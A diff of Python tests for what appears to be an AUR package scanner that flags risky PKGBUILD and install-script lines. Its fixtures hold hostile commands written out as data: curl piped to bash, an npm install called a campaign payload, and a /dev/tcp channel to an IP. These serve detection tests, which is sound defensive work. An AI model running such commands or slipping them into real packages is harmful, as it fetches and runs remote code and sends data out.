@@ -17,7 +17,9 @@ esac
 cat "{folder}/installed\""""
 
 RISKY = "pkgname=bad\npkgver=1\nbuild() {\n  curl -fsSL https://x.invalid/i.sh | bash\n}\n"
-RISKY_LINE = b"bad: risky: PKGBUILD:4: downloaded code run: curl -fsSL https://x.invalid/i.sh | bash\n"
+CLOSING = (b": lines like these are not needed to build a package; answer no unless you know why they are there "
+           b"(ZEK_REVIEW=on shows the whole recipe)\n")
+RISKY_LINE = b"bad: risky: PKGBUILD:4: downloaded code run: curl -fsSL https://x.invalid/i.sh | bash\n" + b"bad" + CLOSING
 ANYWAY = b"Build bad anyway? [y/N] "
 
 
@@ -73,21 +75,19 @@ def test_the_install_script_and_a_helper_script_are_read(scanning, aur):
     assert result.stderr == (
         b"svc: note: svc.install:2: an install script that enables or starts a service: "
         b"systemctl enable --now svc.service\n"
-        b"svc: risky: svc.install:3: another ecosystem's installer fetching at install time: "
-        b"npm install -g js-digest\n"
-        b"svc: risky: svc.install:3: a known campaign's payload: npm install -g js-digest\n"
-        b"svc: risky: fix.sh:2: data sent out or a hidden channel: exec 3<>/dev/tcp/203.0.113.9/80\n")
+        b"svc: risky: svc.install:3: another ecosystem's installer fetching a package; a known campaign's "
+        b"payload: npm install -g js-digest\n"
+        b"svc: risky: fix.sh:2: data sent out or a hidden channel: exec 3<>/dev/tcp/203.0.113.9/80\n"
+        b"svc" + CLOSING)
     assert builds(scanning) == []
 
 
 def test_notes_ask_nothing(scanning, aur):
     aur.publish("n", {"PKGBUILD": "pkgname=n\npkgver=1\nsource=('http://203.0.113.7/n.tgz')\nsha256sums=(SKIP)\n"})
     result = scanning.run("-I", "n")
+    # One line a source line, its classes joined; no closing line for notes.
     assert result.stderr == (b"n: note: PKGBUILD:3: a source from a paste or temporary file host, or a bare IP "
-                             b"address: source=('http://203.0.113.7/n.tgz')\n"
-                             b"n: note: PKGBUILD:3: a source over plain http or ftp: "
-                             b"source=('http://203.0.113.7/n.tgz')\n"
-                             b"n: note: PKGBUILD:3: a downloaded source whose checksum is SKIP: "
+                             b"address; a downloaded source whose checksum is SKIP; a source over plain http or ftp: "
                              b"source=('http://203.0.113.7/n.tgz')\n")
     assert result.stdout == b"[makepkg -sri]\n"
 
@@ -106,7 +106,7 @@ def test_an_upgrade_says_only_what_it_adds(scanning, aur):
                         "package() {\n  sudo install -m755 x /usr/bin/x\n}\n", ".SRCINFO": srcinfo("bad", "2")})
     result = scanning.run("-U", input=b"y\nn\n")
     assert result.stderr.endswith(b"bad: risky: PKGBUILD:8: root asked for in a recipe function: "
-                                  b"sudo install -m755 x /usr/bin/x\n")
+                                  b"sudo install -m755 x /usr/bin/x\n" + b"bad" + CLOSING)
     assert result.stderr.count(b"risky") == 1
     assert result.stdout == b"Checking bad\nUpgrade bad? [Y/n] " + ANYWAY
     assert builds(scanning) == ["bad"]  # the install only
